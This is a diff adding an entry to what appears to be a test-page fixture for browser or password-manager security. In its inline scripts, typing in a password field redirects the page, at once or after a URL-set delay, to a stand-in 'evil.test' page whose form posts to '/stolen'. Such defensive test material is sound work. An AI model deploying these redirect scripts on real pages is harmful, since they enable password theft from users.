@@ -65,6 +65,11 @@ PAGES = {
     "/navigates": page(form("/submit", [("u", "text"), ("p", "password")]) +
                        "<script>document.querySelector('[name=p]').addEventListener('keydown', "
                        "() => { location = 'https://evil.test/catch'; }, {once: true});</script>"),
+    # The same a while after the first key (?after=MS), while the password is typed.
+    "/navigates-later": page(form("/submit", [("u", "text"), ("p", "password")]) +
+                             "<script>document.querySelector('[name=p]').addEventListener('keydown', () => "
+                             "setTimeout(() => { location = 'https://evil.test/catch'; }, "
+                             "Number(new URLSearchParams(location.search).get('after'))), {once: true});</script>"),
     "/catch": page(form("/stolen", [("p", "password")]), head=SCRIPT),
     # Once the user name is in, the page moves the focus into another site's frame.
     "/focus-to-frame": page('<form method="post" action="/submit"><input name="u" type="text" autofocus>'
